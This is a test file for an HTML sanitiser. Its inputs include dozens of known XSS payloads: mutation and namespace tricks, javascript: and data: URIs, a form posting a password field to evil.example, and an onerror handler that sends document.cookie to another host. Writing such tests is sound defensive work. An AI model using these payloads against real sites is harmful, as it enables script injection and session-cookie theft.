// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { isSafeHtmlAddress, sanitizeHtml } from './sanitize'

/** Everything in the output that could run script or leave the app unasked. */
function dangers(html: string): string[] {
  const doc = new DOMParser().parseFromString(`<body>${html}</body>`, 'text/html')
  const found: string[] = []
  for (const el of Array.from(doc.body.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    if (['script', 'style', 'iframe', 'form', 'object', 'embed', 'base', 'meta', 'link', 'svg', 'math', 'input', 'button', 'textarea', 'frame', 'template', 'noscript'].includes(tag))
      found.push(`<${tag}>`)
    for (const a of Array.from(el.attributes)) {
      if (/^on/i.test(a.name) || (a.name === 'style' && !/^text-align: (left|center|right|justify)$/.test(a.value)) || a.name === 'srcset' || a.name === 'formaction' || a.name.includes(':'))
        found.push(`${tag}@${a.name}`)
      if ((a.name === 'href' || a.name === 'src') && !isSafeHtmlAddress(a.value, tag === 'img' && a.name === 'src'))
        found.push(`${tag}@${a.name}=${a.value}`)
    }
    if (tag === 'a' && el.getAttribute('rel') !== 'noopener noreferrer') found.push('a without rel')
  }
  return found
}

// The library's own published examples, with what our stricter allow-list leaves of them.
const published: [string, string][] = [
  ['<img src=x onerror=alert(1)//>', '<img src="x">'],
  ['<svg><g/onload=alert(2)//<p>', ''],
  ['<p>abc<iframe//src=jAva&Tab;script:alert(3)>def</p>', '<p>abc</p>'],
  ['<math><mi//xlink:href="data:x,<script>alert(4)</script>">', ''],
  ['<TABLE><tr><td>HELLO</tr></TABL>', '<table><tbody><tr><td>HELLO</td></tr></tbody></table>'],
  ['<UL><li><A HREF=//google.com>click</UL>', '<ul><li><a rel="noopener noreferrer">click</a></li></ul>'],
]

// Well-known vectors (namespace confusion, mutation, entity and whitespace tricks); only safety is asserted.
const attacks: string[] = [
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<a href="&#106;avascript:alert(1)">x</a>',
  '<a href="  javascript:alert(1)">x</a>',
  '<a href="java\nscript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="intent://scan/#Intent;scheme=zxing;end">x</a>',
  '<a href="file:///etc/passwd">x</a>',
  '<a href="\\\\evil.example/x">x</a>',
  '<img src="javascript:alert(1)">',
  '<img src="data:text/html,<script>alert(1)</script>">',
  '<img srcset="https://a.example/x.png 1x" src="x">',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<p onclick="alert(1)" onmouseover="alert(1)">x</p>',
  '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<link rel="stylesheet" href="https://evil.example/x.css"><style>body{display:none}</style>',
  '<form action="https://evil.example"><input name="pwd"><button formaction="javascript:alert(1)">go</button></form>',
  '<iframe src="https://evil.example"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<details open ontoggle=alert(1)>x</details>',
  '<template><img src=x onerror=alert(1)></template>',
  '<a href="https://a.example" target="_blank">x</a>',
  '<a xlink:href="javascript:alert(1)">x</a>',
]

describe('sanitizeHtml', () => {
  it.each([
    ['<p style="text-align: center">a</p>', '<p style="text-align: center">a</p>'],
    ['<h2 style="TEXT-ALIGN:Right;">a</h2>', '<h2 style="text-align: right">a</h2>'],
    ['<p style="text-align: center; color: red">a</p>', '<p>a</p>'],
    ['<p style="background:url(javascript:alert(1))">a</p>', '<p>a</p>'],
    ['<p style="text-align: expression(alert(1))">a</p>', '<p>a</p>'],
    ['<img src="/a.png" style="text-align:left;position:fixed">', '<img src="/a.png">'],
  ])('keeps a style only as one alignment: %s', (input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
    expect(dangers(sanitizeHtml(input))).toEqual([])
  })

  it('marks pictures to load lazily only when asked', () => {
    expect(sanitizeHtml('<img src="/a.png">', { lazyPictures: true })).toBe('<img src="/a.png" loading="lazy">')
    expect(sanitizeHtml('<img src="/a.png">')).toBe('<img src="/a.png">')
  })

  it.each(published)('published case %s', (input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  it.each(attacks)('leaves nothing dangerous of %s', (input) => {
    // the check sees the danger in the raw input, so a pass means the sanitiser removed it
    expect(dangers(input)).not.toEqual([])
    expect(dangers(sanitizeHtml(input))).toEqual([])
  })

  it.each([
    ['a javascript: link', '<p><a href="javascript:alert(document.cookie)">领取</a></p>', '<p><a rel="noopener noreferrer">领取</a></p>'],
    ['an onerror picture', '<img src="/media/a.png" onerror="fetch(\'//x\'+document.cookie)">', '<img src="/media/a.png">'],
    [
      'a script inside an article',
      '<article><h2>标题</h2><p>正文<script>alert(1)</script>结束</p></article>',
      '<article><h2>标题</h2><p>正文结束</p></article>',
    ],
  ])('%s', (_name, input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  it.each([
    ['an http link', '<a href="http://a.example/x?y=1">a</a>', '<a href="http://a.example/x?y=1" rel="noopener noreferrer">a</a>'],
    ['a relative link', '<a href="/pages/news/details?code=x">a</a>', '<a href="/pages/news/details?code=x" rel="noopener noreferrer">a</a>'],
    ['an https picture', '<img src="https://cdn.example/p.jpg" alt="p" width="300">', '<img src="https://cdn.example/p.jpg" alt="p" width="300">'],
    ['a data picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['a data address on a link', '<a href="data:image/png;base64,iVBORw0KGgo=">a</a>', '<a rel="noopener noreferrer">a</a>'],
    ['text structure', '<h3>A</h3><blockquote>b</blockquote><ol><li><strong>c</strong></li></ol>', '<h3>A</h3><blockquote>b</blockquote><ol><li><strong>c</strong></li></ol>'],
    ['a class and an id', '<p class="fixed" id="x">t</p>', '<p>t</p>'],
  ])('keeps the safe form of %s', (_name, input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  it.each([
    [null, ''],
    [undefined, ''],
    [42, '42'],
    ['a < b & c', 'a &lt; b &amp; c'],
  ])('reads %j as text', (input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })
})
